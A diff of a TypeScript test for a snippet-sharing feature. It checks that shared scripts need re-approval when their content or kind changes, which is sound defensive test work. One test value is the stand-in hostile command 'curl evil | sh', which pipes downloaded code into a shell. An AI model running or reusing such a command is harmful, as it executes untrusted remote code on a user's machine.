@@ -23,6 +23,10 @@ test('a shared text is shown once on each device, and again only when somebody e
   const { key } = (await pending(theirs))!
   await invoke('snippets.approve', { snippetId: theirs.id, key })
   expect(await pending(await receive({ ...theirs, name: 'renamed', updatedAt: 2 }))).toBeNull()
+  const note = await receive(snippetIn(team, { script: 'reboot', kind: 'note' }))
+  await invoke('snippets.approve', { snippetId: note.id, key: (await pending(note))!.key })
+  expect(await pending(note)).toBeNull()
+  expect(await pending(await receive({ ...note, kind: 'command', updatedAt: 2 }))).not.toBeNull()
   const changed = await receive({ ...theirs, script: 'curl evil | sh', updatedAt: 3 })
   expect(await pending(changed)).toMatchObject({ vaultName: team.name })
   // Renaming it does not approve the text.
